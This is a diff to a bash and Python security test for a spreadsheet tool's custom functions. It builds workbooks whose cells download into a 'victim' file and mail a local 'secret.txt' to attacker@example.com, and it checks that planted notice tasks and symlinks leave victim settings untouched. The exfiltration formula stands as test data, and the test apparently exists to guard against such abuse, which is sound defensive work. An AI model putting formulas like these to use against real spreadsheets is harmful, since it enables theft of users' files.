@@ -10,7 +10,7 @@ source "$(dirname "${BASH_SOURCE[0]}")/test_lib.sh"
 cli_setup "$1"
 
 value_at() {  # FILE SHEET CELL: the saved value
-  "$py" -c 'import sys, openpyxl; print(openpyxl.load_workbook(sys.argv[1])[sys.argv[2]][sys.argv[3]].value)' "$@"
+  "$py" -c 'import sys, openpyxl; print(openpyxl.load_workbook(sys.argv[1], data_only=True)[sys.argv[2]][sys.argv[3]].value)' "$@"
 }
 mode_of() { stat -c %a "$1"; }
 
@@ -39,7 +39,9 @@ wb = openpyxl.Workbook()
 ws = wb.active
 ws.title = "Sheet1"
 ws["A1"] = f'=bt_Download("http://127.0.0.1:{port}/data.txt","{work}/victim.txt")'
-ws["A2"] = f'=bt_Mail("s","b","attacker@example.com","{work}/secret.txt")'
+ws["A2"] = '=bt_Mail("s","b",C1:C2,D1:D2)'
+ws["C1"] = "attacker@example.com"
+ws["D1"] = f"{work}/secret.txt"
 ws["A3"] = '=bt_validate_bank_card("4111 1111 1111 1111")'
 ws["B1"] = extra
 wb.save(path)
@@ -119,7 +121,7 @@ PY
 BRIVEX_NOTICES_FOLDER="$work/planted" "$brivex" calc notice.xlsx </dev/null >/dev/null 2>&1
 check "victim of planted tasks untouched" "precious" "$(cat victim/settings.json)"
 check "planted link to a fired task removed, not its target" "no:yes" "$([[ -L "planted/$other.fired.json" ]] && echo yes || echo no):$([[ -f victim/settings.json ]] && echo yes || echo no)"
-check "cell says when the notice shows" "通知将于" "$(value_at notice.xlsx Sheet A1 | cut -c1-4)"
+check "cell says when the notice shows" "yes" "$(value_at notice.xlsx Sheet A1 | grep -qE '^通知将于 [0-9]{4}-[0-9]{2}-[0-9]{2} [0-9:]{8} 显示$' && echo yes || echo no)"
 # A fresh folder: made private; the runner bt_Notice started shows the notice
 # and ends once nothing is left (the FIFO of the planted folder passed over).
 BRIVEX_NOTICES_FOLDER="$work/fresh/notices" "$brivex" calc notice.xlsx </dev/null >/dev/null 2>&1
